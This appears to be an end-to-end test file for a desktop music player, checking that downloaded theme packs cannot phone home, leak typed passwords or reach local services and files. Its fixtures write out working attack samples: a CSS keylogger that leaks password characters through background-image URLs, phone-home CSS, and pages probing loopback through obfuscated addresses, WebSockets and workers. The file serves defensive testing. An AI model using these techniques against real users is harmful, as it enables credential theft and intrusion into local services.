import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo, Socket } from 'node:net';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  RunningApp,
  closeServer,
  listenLocally,
  makeXdgDirs,
  removeFolder,
  sleep,
  startApp,
  waitFor,
  type XdgDirs,
} from '../harness';

// A theme pack is a file from a forum: its style sheet may try to call out from every window and
// to read what the user types into the settings' secret fields, and its background page, its own
// or one on the web, may try this machine's services and files. Nothing of it may reach the
// stand-in servers, while the covers of tracks, which come from the web, still show.
const WINDOWS = ['main', 'lyric', 'minimode'] as const;
const PHONE_HOME_BASE = 'rgb(4, 5, 6)';
const KEY_LOGGER_BASE = 'rgb(7, 8, 9)';
const PASSWORD = 'hunter2';
// An address of this machine that the app counts as public: it plays a web server.
const PUBLIC_STAND_IN = '127.0.0.2';

// A 1 x 1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYPj/HwADAgH/eL9GtQAAAABJRU5ErkJggg==',
  'base64',
);

let xdg: XdgDirs;
let app: RunningApp;
let standIn: Server;
let standInBase: string;
const phoned: string[] = [];
let covers: Server;
let coverBase: string;
const coverRequests: string[] = [];
// A web server with a theme's background page, and what the page reported to it.
let web: Server;
let webBase: string;
const webRequests: string[] = [];
// A service on this machine, which no background page may reach.
let local: Server;
let localBase: string;
let localV6: Server;
let localV6Base: string;
const localRequests: string[] = [];
let picture: string;

function phoneHomeCss(base: string): string {
  return `@import url(${base}/import.css);
@font-face { font-family: leak; src: url(${base}/font.woff2); }
:root { --color-bg-base: ${PHONE_HOME_BASE}; }
html { background-image: url(${base}/html-bg); font-family: leak, sans-serif; }
body::before { content: url(${base}/before); }
body { cursor: url(${base}/cursor.png), auto; }
`;
}

// One rule per character of the password, and one for any field that shows its text in an attribute.
function keyLoggerCss(base: string): string {
  const rules = [...new Set(PASSWORD)].map(
    (char) => `input[type=password][value$="${char}"] { background-image: url(${base}/pw/${char}); }`,
  );
  return `:root { --color-bg-base: ${KEY_LOGGER_BASE}; }
html { background-image: url(${base}/keylogger-loaded); }
${rules.join('\n')}
input[value]:not([value=""]) { border-image: url(${base}/typed-value) 1; }
`;
}

function writePack(
  id: string,
  name: string,
  css: string,
  extra: Record<string, unknown> = {},
  files = {},
): void {
  const folder = join(xdg.data, 'UlvoPlayer', 'ulvo-player-themepacks', id);
  mkdirSync(folder, { recursive: true });
  writeFileSync(
    join(folder, 'config.json'),
    JSON.stringify({ name, author: 'forum', preview: '#222222', ...extra }),
  );
  writeFileSync(join(folder, 'index.css'), css);
  for (const [file, text] of Object.entries(files)) writeFileSync(join(folder, file), String(text));
}

// Every way a page's markup loads something, at a local service and at the web's stand-in.
function ownPage(targets: string[]): string {
  const tags = targets.map(
    (base) => `<video src="${base}/video" autoplay muted></video>
<audio autoplay muted><source src="${base}/audio-source"></audio>
<iframe src="${base}/frame"></iframe>
<img src="${base}/img">`,
  );
  return `<!doctype html><html><head><meta http-equiv="refresh" content="0;url=${targets[0]}/refresh">
<meta http-equiv="refresh" content="0;url=${targets[1]}/refresh-web"></head>
<body><p id="bg-mark">own-page</p>${tags.join('\n')}</body></html>`;
}

// The address the app's pages give a local file.
const pictureAddress = () => 'asset://localhost/' + encodeURIComponent(picture);

// A page on the web that tries the local service and a file of the user, and says how each went.
// The local service's address as a page may spell it.
function localSpellings(): string[] {
  const port = new URL(localBase).port;
  return [
    localBase,
    `http://localhost:${port}`,
    `http://2130706433:${port}`,
    `http://0x7f.1:${port}`,
    `http://user:pass@127.0.0.1:${port}`,
  ];
}

// What a worker of each kind reports, one line per local address: reached or refused.
function workerProbe(name: string): string {
  const targets = [localBase, localV6Base];
  return `const tries = ${JSON.stringify(targets)}.flatMap((base, at) => [
      fetch(base + '/${name}-fetch' + at).then(() => 'reached', () => 'refused'),
      new Promise((done) => { const s = new WebSocket(base.replace('http', 'ws') + '/${name}-socket' + at);
        s.onopen = () => done('reached'); s.onerror = () => done('refused'); }),
    ]);
    const outcome = Promise.all(tries).then((all) => (all.includes('reached') ? 'reached' : 'refused'));`;
}

// Every kind of worker and worklet a page may start reaches no local address either. A kind the
// page does not get at all counts as refused.
function workerTries(): Record<string, string> {
  const blob = (code: string) =>
    `URL.createObjectURL(new Blob([${JSON.stringify(code)}], { type: 'text/javascript' }))`;
  const shared = `${workerProbe('shared')} onconnect = (event) => { const port = event.ports[0]; outcome.then((how) => port.postMessage(how)); };`;
  const dedicated = (name: string) => `${workerProbe(name)} outcome.then((how) => postMessage(how));`;
  const nested = `const inner = new Worker(${blob(dedicated('nested'))}); inner.onmessage = (event) => postMessage(event.data);
    inner.onerror = () => postMessage('refused');`;
  const worker = (
    code: string,
    options = '{}',
  ) => `new Promise((done) => { const w = new Worker(${blob(code)}, ${options});
      w.onmessage = (event) => done(event.data); w.onerror = () => done('refused'); })`;
  return {
    sharedWorker: `new Promise((done) => {
      if (typeof SharedWorker === 'undefined') return done('refused');
      const w = new SharedWorker(${blob(shared)}); w.port.onmessage = (event) => done(event.data);
      w.onerror = () => done('refused'); })`,
    nestedWorker: worker(nested),
    moduleWorker: worker(dedicated('module'), "{ type: 'module' }"),
    worklet: `new AudioContext().audioWorklet.addModule('${localBase}/worklet.js').then(() => 'reached', () => 'refused')`,
  };
}

function webPage(): string {
  const fetches = localSpellings().map((base, index) => [
    `fetch${index}`,
    `fetch('${base}/fetch${index}').then(() => 'reached', () => 'refused')`,
  ]);
  const tries = {
    ...Object.fromEntries(fetches),
    socket: `new Promise((done) => { const s = new WebSocket('${localBase.replace('http', 'ws')}/socket');
      s.onopen = () => done('reached'); s.onerror = () => done('refused'); })`,
    worker: `new Promise((done) => { const w = new Worker(URL.createObjectURL(new Blob(
      ["fetch('${localBase}/worker').then(() => postMessage('reached'), () => postMessage('refused'))"])));
      w.onmessage = (event) => done(event.data); w.onerror = () => done('refused'); })`,
    ...workerTries(),
    picture: `new Promise((done) => { const i = new Image(); i.onload = () => done('reached:' + i.naturalWidth);
      i.onerror = () => done('refused'); i.src = ${JSON.stringify(pictureAddress())}; })`,
  };
  const calls = Object.entries(tries).map(
    ([name, attempt]) => `(${attempt}).then((how) => fetch('/report/${name}/' + how));`,
  );
  return `<!doctype html><html><body><p id="bg-mark">web-page</p><script>${calls.join('\n')}</script></body></html>`;
}

const tokenScript = `return getComputedStyle(document.documentElement).getPropertyValue('--color-bg-base').trim();`;

async function waitTokenEverywhere(expected: string): Promise<void> {
  for (const label of WINDOWS)
    await waitFor(
      `--color-bg-base ${expected} in the ${label} window`,
      () => app.execute(label, tokenScript),
      {
        until: (value) => value === expected,
      },
    );
}

// The page reports every address its policy refused: proof that the pack's rules were in force.
async function recordRefusals(): Promise<void> {
  await app.execute(
    'main',
    `window.__refused = [];
     document.addEventListener('securitypolicyviolation', (event) => window.__refused.push(event.blockedURI));
     return true;`,
  );
}

async function waitRefused(path: string): Promise<void> {
  await app.waitForPage(
    'main',
    `return (window.__refused ?? []).some((uri) => uri.includes(${JSON.stringify(path)}));`,
  );
}

async function choosePack(name: string): Promise<void> {
  await app.execute('main', `location.hash = '#/theme'; return true;`);
  const card = `.local-themes [data-theme-name="${name}"]`;
  await app.waitForPage('main', `return document.querySelector(${JSON.stringify(card)}) !== null;`);
  await app.click('main', card);
  await app.waitForPage(
    'main',
    `return document.querySelector(${JSON.stringify(card)}).classList.contains('is-active');`,
  );
}

async function start(): Promise<void> {
  app = await startApp({ xdg, env: { ULVO_AUTOMATION_PUBLIC_ADDRESS: PUBLIC_STAND_IN } });
  for (const label of WINDOWS) await app.waitReady(label);
}

beforeAll(async () => {
  xdg = makeXdgDirs();
  standIn = createServer((request, response) => {
    phoned.push(request.url ?? '');
    response.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG);
  });
  standInBase = await listenLocally(standIn);
  covers = createServer((request, response) => {
    coverRequests.push(request.url ?? '');
    if (request.url?.startsWith('/cover'))
      return void response.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG);
    // A page that calls itself a picture.
    if (request.url === '/page.png')
      return void response
        .writeHead(200, { 'Content-Type': 'image/png' })
        .end('<!doctype html><p>not a picture</p>');
    response.writeHead(404).end();
  });
  coverBase = await listenLocally(covers);
  // The same service on this machine's IPv4 and IPv6 loopback addresses.
  const localService = () =>
    createServer((request, response) => {
      localRequests.push(request.url ?? '');
      response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('local');
    }).on('upgrade', (request, socket: Socket) => {
      localRequests.push('upgrade ' + (request.url ?? ''));
      socket.destroy();
    });
  local = localService();
  localBase = await listenLocally(local);
  localV6 = localService();
  await new Promise<void>((resolve) => localV6.listen(0, '::1', resolve));
  localV6Base = `http://[::1]:${(localV6.address() as AddressInfo).port}`;
  web = createServer((request, response) => {
    webRequests.push(request.url ?? '');
    if (request.url === '/bg')
      return void response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(webPage());
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('web');
  });
  await new Promise<void>((resolve) => web.listen(0, PUBLIC_STAND_IN, resolve));
  webBase = `http://${PUBLIC_STAND_IN}:${(web.address() as AddressInfo).port}`;
  // A picture of the user's, outside the app's folders.
  mkdirSync(join(xdg.root, 'Pictures'), { recursive: true });
  picture = join(xdg.root, 'Pictures', 'me.png');
  writeFileSync(picture, PNG);
  writePack('phonehome01', '回家主题', phoneHomeCss(standInBase));
  writePack('keylogger01', '记键主题', keyLoggerCss(standInBase));
  writePack(
    'ownpage01',
    '自带背景页',
    '',
    { iframe: { app: '@/bg.html' } },
    { 'bg.html': ownPage([localBase, webBase]) },
  );
  writePack('webpage01', '网上背景页', '', { iframe: { app: webBase + '/bg' } });
  await start();
  // The covers' server is on loopback, which the app reaches only where the user allows it.
  await app.invoke('main', 'app_config_set', { config: { 'plugin.allowPrivateNetwork': true } });
});

afterAll(async () => {
  await app?.stop();
  await closeServer(standIn);
  await closeServer(covers);
  await closeServer(local);
  await closeServer(localV6);
  await closeServer(web);
  if (xdg) removeFolder(xdg.root);
});

describe('a theme pack reaches nothing outside the app', () => {
  it('calls out from no window, neither when chosen nor at the next start', async () => {
    await recordRefusals();
    await choosePack('回家主题');
    await waitTokenEverywhere(PHONE_HOME_BASE);
    // Hidden windows may paint late or not at all: the main window shows the rules were tried.
    await waitRefused('/html-bg');
    await sleep(1500); // late requests of the pack's fonts and cursors, and of the other windows
    expect(phoned).toEqual([]);

    await app.stop();
    await start();
    await waitTokenEverywhere(PHONE_HOME_BASE);
    await sleep(1500);
    expect(phoned).toEqual([]);
  });

  it('reads nothing typed into the WebDAV address, account and password fields', async () => {
    await recordRefusals();
    await choosePack('记键主题');
    await waitTokenEverywhere(KEY_LOGGER_BASE);
    await waitRefused('/keylogger-loaded');

    await app.execute('main', `location.hash = '#/setting'; return true;`);
    await app.waitForPage(
      'main',
      `return document.querySelector('.p-setting [data-tab-key="backup"]') !== null;`,
    );
    await app.click('main', '.p-setting [data-tab-key="backup"]');
    await app.waitForPage('main', `return document.querySelector('[data-row="backup.mode"]') !== null;`);
    await app.click('main', '[data-row="backup.mode"] [role="radio"]:nth-child(2)');
    await app.waitForPage(
      'main',
      `return document.querySelector('[data-row="backup.webdav.password"] input') !== null;`,
    );
    await app.type('main', '[data-row="backup.webdav.url"] input', 'https://dav.example.com/me');
    await app.type('main', '[data-row="backup.webdav.username"] input', 'hunter');
    await app.type('main', '[data-row="backup.webdav.password"] input', PASSWORD);
    expect(
      await app.execute(
        'main',
        `return document.querySelector('[data-row="backup.webdav.password"] input').value;`,
      ),
    ).toBe(PASSWORD);
    expect(
      await app.execute('main', `return document.querySelectorAll('input[value]:not([value=""])').length;`),
    ).toBe(0);
    await sleep(1500);
    expect(phoned).toEqual([]);
  });

  it('still shows the covers of tracks, through the app and only as pictures', async () => {
    const artwork = `${coverBase}/cover.png`;
    await app.execute(
      'main',
      `const item = { platform: 'kw', id: 'cover-track', title: '封面歌', artist: '歌手', artwork: arguments[0] };
       void window['player-service'].playMusicWithReplaceQueue([item], { startItem: item });
       return true;`,
      artwork,
    );
    const shown = (label: string, selector: string) =>
      app.waitForPage(
        label,
        `const image = document.querySelector(${JSON.stringify(selector)});
         return !!image && image.src.startsWith('ulvo://localhost/__picture') && image.complete && image.naturalWidth === 1;`,
      );
    await shown('main', '.l-player-bar .artwork__image');
    expect(coverRequests).toContain('/cover.png');

    // Without the token, or for something that is not a picture, the route gives nothing.
    const loads = (address: string) =>
      app.run<boolean>(
        'main',
        `const image = new Image();
         image.src = arguments[0];
         answer(image.decode().then(() => true, () => false));`,
        address,
      );
    const before = coverRequests.length;
    expect(
      await loads(
        `ulvo://localhost/__picture?token=guess&url=${encodeURIComponent(`${coverBase}/cover-guess.png`)}`,
      ),
    ).toBe(false);
    expect(coverRequests.length).toBe(before);
    const route = (address: string) =>
      app.execute<string>('main', `return window.__ULVO_SHELL__.convertPictureSrc(arguments[0]);`, address);
    expect(await loads(await route(`${coverBase}/page.png`))).toBe(false);
    expect(await loads(await route(`${coverBase}/cover-2.png`))).toBe(true);

    // A cover on the user's own machine is fetched only while the user allows scripts to reach it.
    await app.invoke('main', 'app_config_set', { config: { 'plugin.allowPrivateNetwork': false } });
    expect(await loads(await route(`${coverBase}/cover-private.png`))).toBe(false);
    expect(coverRequests).not.toContain('/cover-private.png');
    expect(phoned).toEqual([]);
  });

  it("lets a pack's own background page load nothing outside the app, by any element or a refresh", async () => {
    await choosePack('自带背景页');
    await app.waitForPage(
      'main',
      `return document.getElementById('themepack-iframe')?.style.opacity === '1';`,
    );
    const frameIndex = await app.execute<number>(
      'main',
      `return Array.from(window.frames).indexOf(document.getElementById('themepack-iframe').contentWindow);`,
    );
    const mark = () =>
      app.executeInFrame<string | null>(
        'main',
        frameIndex,
        `return document.getElementById('bg-mark')?.textContent ?? null;`,
      );
    expect(await mark()).toBe('own-page');
    await sleep(1500); // the refreshes, and media elements that try again
    expect(localRequests).toEqual([]);
    expect(webRequests).toEqual([]);
    expect(await mark()).toBe('own-page');
  });

  it('lets a background page on the web reach neither the services nor the files of this machine', async () => {
    await choosePack('网上背景页');
    const reports = () => webRequests.filter((path) => path.startsWith('/report/')).sort();
    const tries = [
      ...localSpellings().map((_, index) => `fetch${index}`),
      'picture',
      'socket',
      'worker',
      ...Object.keys(workerTries()),
    ];
    await waitFor('the page to say how each of its tries went', async () => reports(), {
      until: (found) => found.length === tries.length,
    });
    expect(reports()).toEqual(tries.map((name) => `/report/${name}/refused`).sort());
    expect(localRequests).toEqual([]);
    // The app's own page still shows the same picture.
    expect(
      await app.run<number>(
        'main',
        `const image = new Image();
         image.src = arguments[0];
         answer(image.decode().then(() => image.naturalWidth));`,
        pictureAddress(),
      ),
    ).toBe(1);
  });
});
